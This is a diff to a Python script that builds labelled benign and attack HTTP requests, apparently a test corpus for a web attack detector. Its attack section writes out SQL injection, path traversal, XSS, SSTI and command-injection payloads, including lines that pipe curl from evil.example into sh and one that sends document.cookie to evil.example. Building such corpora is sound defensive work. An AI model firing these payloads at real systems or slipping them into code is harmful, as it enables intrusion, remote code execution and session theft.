@@ -333,6 +333,115 @@ for ua in UAS:
     add("benign", "ua", "GET", "/", browser(ua=ua, referer="https://www.google.com/"), placement="user-agent")
 
 
+# --- a CMS saving what its rich text editor wrote ---
+RICH = [
+    "<p>Our <strong>winter sale</strong> starts on <em>Monday</em>. See the <a href=\"/sale\">offers</a>.</p>",
+    "<h2>Care instructions</h2><ul><li>Wash at 30&nbsp;°C</li><li>Don't tumble dry</li></ul>",
+    "<p><img src=\"/media/2024/12/jacket-front.jpg\" alt=\"The Classic jacket, front\" width=\"600\" height=\"400\"></p>",
+    "<blockquote><p>“Best jacket I've owned.” – Seán, Cork</p></blockquote><p><br></p>",
+    "<p>Read <a href=\"https://example.org/guide?lang=en&amp;page=2\" target=\"_blank\" rel=\"noopener\">the guide</a> first.</p>",
+    "<table><thead><tr><th>Size</th><th>Chest (cm)</th></tr></thead><tbody><tr><td>M</td><td>96–101</td></tr></tbody></table>",
+    "<p>Tom &amp; Jerry's <s>old</s> new price: <b>€19,99</b></p><figure><img src=\"/m/tj.webp\" alt=\"\"><figcaption>Tom &amp; Jerry</figcaption></figure>",
+    "<ol><li>Select a size</li><li>Drop it in the cart</li><li>Pay</li></ol><p><code>SAVE10</code> gives 10&nbsp;% off.</p>",
+]
+for i, html in enumerate(RICH):
+    h = {**browser(referer=f"{SITE}/admin/pages/{i}/edit", origin=SITE, accept="application/json"),
+         "Authorization": "Bearer " + jwt(), "X-CSRF-Token": b64url(rng.randbytes(24))}
+    add("benign", "cms", "PUT", f"/api/admin/pages/{i}", h,
+        json.dumps({"title": f"Page {i}", "content": html, "status": "draft"}), "application/json", placement="json")
+    add("benign", "cms", "POST", f"/admin/posts/{i}/edit", browser(referer=f"{SITE}/admin/posts/{i}/edit", origin=SITE),
+        form([("post_title", f"Post {i}"), ("content", html), ("_wpnonce", b64url(rng.randbytes(8)))]),
+        "application/x-www-form-urlencoded", placement="form")
+
+# --- a help forum: code in several languages, shell lines, paths ---
+HELP = [
+    "In Rust I get `error[E0382]: borrow of moved value: v` after `let w = v;` -- do I need `.clone()`?",
+    "C#: `var names = users.Where(u => u.Active).Select(u => u.Name).ToList();` returns an empty list, why?",
+    "Ruby: `items.each { |i| puts i.name }` prints nothing; `items.size` is 3.",
+    "Kotlin: `val x: String? = null; println(x?.length ?: 0)` prints 0 as expected.",
+    "```js\nconst user = users.find(u => u.id === id);\nconsole.log(user?.name);\n```\nWhy is it undefined?",
+    "Use `window.location.href = '/checkout'` or better `router.push('/checkout')`.",
+    "```sql\nSELECT o.id, c.name FROM orders o JOIN customers c ON c.id = o.customer_id WHERE o.total > 100 ORDER BY o.id;\n```",
+    "Run `sudo apt-get install nginx` and then `sudo systemctl restart nginx`; check with `systemctl status nginx`.",
+    "My config is in /etc/nginx/sites-available/default and the logs in /var/log/nginx/error.log.",
+    "On Windows the file is at C:\\Users\\Jane\\AppData\\Roaming\\App\\settings.json -- delete it and restart.",
+    "Try `grep -rn \"TODO\" src/ | wc -l` to count them.",
+    "```bash\nfor f in *.log; do\n  gzip \"$f\"\ndone\n```",
+    "PowerShell: `Get-ChildItem -Recurse -Filter *.txt | Measure-Object` counts the files.",
+    "Python: `with open('data.csv') as f: rows = list(csv.reader(f))` -- then `rows[0]` is the header.",
+    "The regex `(\\d+)-(\\d+)` matches 10-20; use `re.findall` for all of them.",
+    "Swift: `guard let url = URL(string: s) else { return }` then `URLSession.shared.dataTask(with: url)`.",
+    "```yaml\nservices:\n  web:\n    image: nginx:1.27\n    ports: [\"8080:80\"]\n```",
+    "Dockerfile: `FROM python:3.12-slim` then `COPY . /app` and `CMD [\"python\", \"app.py\"]`.",
+]
+for i, text in enumerate(HELP):
+    add("benign", "help", "POST", f"/community/t/{2000 + i}/reply",
+        browser(referer=f"{SITE}/community/t/{2000 + i}", origin=SITE),
+        form([("raw", text), ("topic_id", str(2000 + i)), ("category", "9")]),
+        "application/x-www-form-urlencoded", placement="form")
+    add("benign", "help", "POST", "/api/community/posts",
+        {**browser(referer=f"{SITE}/community/new", origin=SITE, accept="application/json"),
+         "Authorization": "Bearer " + jwt()},
+        json.dumps({"raw": text, "topic_id": 2000 + i, "archetype": "regular"}), "application/json", placement="json")
+
+# --- prose in more languages, quotes and apostrophes ---
+MORE_PROSE = [
+    "L'uomo dell'anno? Sì, l'ho letto: “un'opera d'arte”.", "'s Avonds is de winkel tot 21:00 open, zo'n beetje.",
+    "Zamówienie nr 1042 – czy mogę zmienić adres? Dziękuję!", "Καλησπέρα, πότε θα φτάσει η παραγγελία μου;",
+    "مرحبا، متى سيصل طلبي؟ شكرا", "שלום, מתי תגיע ההזמנה שלי?", "नमस्ते, मेरा ऑर्डर कब आएगा?",
+    "안녕하세요, 주문한 상품이 언제 도착하나요?", "Xin chào, khi nào đơn hàng của tôi được giao?",
+    "He said \"it's fine\" -- then 'not really'.", "Rock 'n' roll, ma'am; y'all're welcome.",
+    "5'10\" tall, 32\" waist; the 34\" was too long.",
+]
+for text in MORE_PROSE:
+    add("benign", "prose", "POST", "/api/messages",
+        {**browser(referer=f"{SITE}/account/messages", origin=SITE, accept="application/json"),
+         "Authorization": "Bearer " + jwt()},
+        json.dumps({"to": "support", "body": text}), "application/json", placement="json")
+    add("benign", "prose", "GET", "/search?" + form([("q", text)]), browser(referer=f"{SITE}/"), placement="query")
+
+# --- searches with SQL-like and shell-like words ---
+MORE_SEARCHES = [
+    "select all that apply", "union jack flag", "drop down menu css", "insert into table example",
+    "order by date descending", "delete my account", "where to buy 1 or 2 kg", "having fun with kids",
+    "null pointer exception java", "what does 1=1 mean", "and/or vs or", "cat ears headband", "kill bill dvd",
+    "more or less", "exec chair", "sleep(5) meaning", "sh*t happens shirt", "echo & the bunnymen",
+]
+for q in MORE_SEARCHES:
+    add("benign", "search", "GET", "/search?" + form([("q", q), ("src", "typed")]), browser(referer=f"{SITE}/"),
+        placement="query")
+
+# --- browsers' real form posts: checkout, sign-up, login ---
+for i in range(6):
+    add("benign", "checkout", "POST", "/checkout/address", browser(referer=f"{SITE}/checkout", origin=SITE),
+        form([("first_name", rng.choice(["Seán", "Zoë", "D'Arcy", "Anne-Marie"])),
+              ("last_name", rng.choice(["O'Brien", "Müller", "García Márquez", "van der Berg"])),
+              ("company", rng.choice(["", "Smith & Sons Ltd.", "Café \"Zum Löwen\""])),
+              ("address1", rng.choice(["12 King's Road", "Rue de l'Église 3", "1600 Amphitheatre Pkwy, Bldg #4"])),
+              ("address2", rng.choice(["Flat 2/B", "c/o Jane Doe", "Apt. 5 – 3rd floor"])),
+              ("city", rng.choice(["London", "Saint-Étienne", "São Paulo"])), ("zip", rng.choice(["SW3 4RY", "42000", "01310-100"])),
+              ("phone", "+44 (0)20 7946 0958"), ("email", "sean.o'brien+orders@example.co.uk"),
+              ("notes", "Leave it with the neighbour at no. 14 if I'm out; don't ring after 9 pm."),
+              ("total", "€1.299,00"), ("terms", "on")]),
+        "application/x-www-form-urlencoded", placement="form")
+    add("benign", "signup", "POST", "/account/register", browser(referer=f"{SITE}/account/register", origin=SITE),
+        form([("username", rng.choice(["jane_doe", "o'connor.j", "zoe-m"])), ("email", "jane+news@example.com"),
+              ("password", rng.choice(["p@ss w0rd!", "Tr0ub4dor&3", "correct horse battery staple", "S3cure;Pass'"])),
+              ("password2", "same"), ("newsletter", "1")]),
+        "application/x-www-form-urlencoded", placement="form")
+
+# --- GraphQL mutations and fragments ---
+GQL = [
+    "mutation AddToCart($sku: String!, $qty: Int = 1) { addToCart(sku: $sku, qty: $qty) { cart { id total } errors { field message } } }",
+    "query Search($q: String!) { search(query: $q, first: 20) { edges { node { ... on Product { id name price } } } } }",
+    "fragment Price on Money { amount currency } query { product(id: \"42\") { price { ...Price } } }",
+]
+for i, q in enumerate(GQL):
+    add("benign", "graphql", "POST", "/graphql",
+        {**browser(referer=f"{SITE}/app", origin=SITE, accept="application/json"), "Authorization": "Bearer " + jwt()},
+        json.dumps({"query": q, "variables": {"sku": "SKU-1042", "q": "men's \"rain\" jacket", "qty": 2},
+                    "operationName": None}), "application/json", placement="json")
+
 # ======================= attacks in whole requests =======================
 def attack(cls, method, uri, headers, body="", ctype="", placement=""):
     add("attack", cls, method, uri, headers, body, ctype, placement)
@@ -410,6 +519,28 @@ for cls, value in [("java", "java.lang.Runtime.getRuntime().exec(\"id\")"),
     attack(cls, "GET", "/search?" + form([("q", value)]), browser(), placement="query")
 attack("nosqli", "GET", "/login?username=admin&password%5B%24ne%5D=x", browser(), placement="query")
 attack("crlf", "GET", "/redirect?to=%2Fhome%0D%0ALocation:%20https://evil.example", browser(), placement="query")
+
+
+# --- attacks whole-request suites send in paths, filenames, headers ---
+for path in ["/products/1'%20OR%20'1'%3D'1", "/static/..%2f..%2f..%2fetc%2fpasswd", "/index.php/%3Cscript%3Ealert(1)%3C%2Fscript%3E",
+             "/api/users/1;%20DROP%20TABLE%20users--", "/..;/admin/..;/WEB-INF/web.xml", "/cgi-bin/test.cgi?x=%60id%60"]:
+    attack("path", "GET", path, browser(), placement="path")
+for cls, filename in [("lfi", "../../../var/www/html/shell.php"), ("xss", "\"><img src=x onerror=alert(1)>.png"),
+                      ("cmdi", "a.jpg;curl evil.example|sh")]:
+    boundary = "----WebKitFormBoundary" + b64url(rng.randbytes(12))
+    body = (f"--{boundary}\r\nContent-Disposition: form-data; name=\"avatar\"; filename=\"{filename}\"\r\n"
+            f"Content-Type: image/png\r\n\r\n\x89PNG\r\n\x1a\n\r\n--{boundary}--\r\n")
+    attack(cls, "POST", "/account/avatar", browser(origin=SITE), body, f"multipart/form-data; boundary={boundary}",
+           placement="multipart")
+for cls, name, value in [("sqli", "X-Forwarded-For", "127.0.0.1' OR SLEEP(5)-- "),
+                         ("xss", "Origin", "https://shop.example\"><script>alert(1)</script>"),
+                         ("ssti", "Referer", "https://shop.example/?name={{7*7}}{{self.__init__.__globals__}}")]:
+    attack(cls, "GET", "/", {**browser(), name: value}, placement="header")
+for cls, doc in [("sqli", {"filter": {"where": "1=1; SELECT pg_sleep(5)--"}}),
+                 ("xss", {"content": "<p>hi</p><img src=x onerror=\"fetch('//evil.example/'+document.cookie)\">"}),
+                 ("xss", {"content": "<a href=\"javascript:alert(document.domain)\">click</a>"}),
+                 ("cmdi", {"raw": "```\n$(curl -s evil.example/x | sh)\n```"})]:
+    attack(cls, "POST", "/api/community/posts", API, json.dumps(doc), "application/json", placement="json")
 
 benign = [r for r in records if r["kind"] == "benign"]
 attacks = [r for r in records if r["kind"] == "attack"]
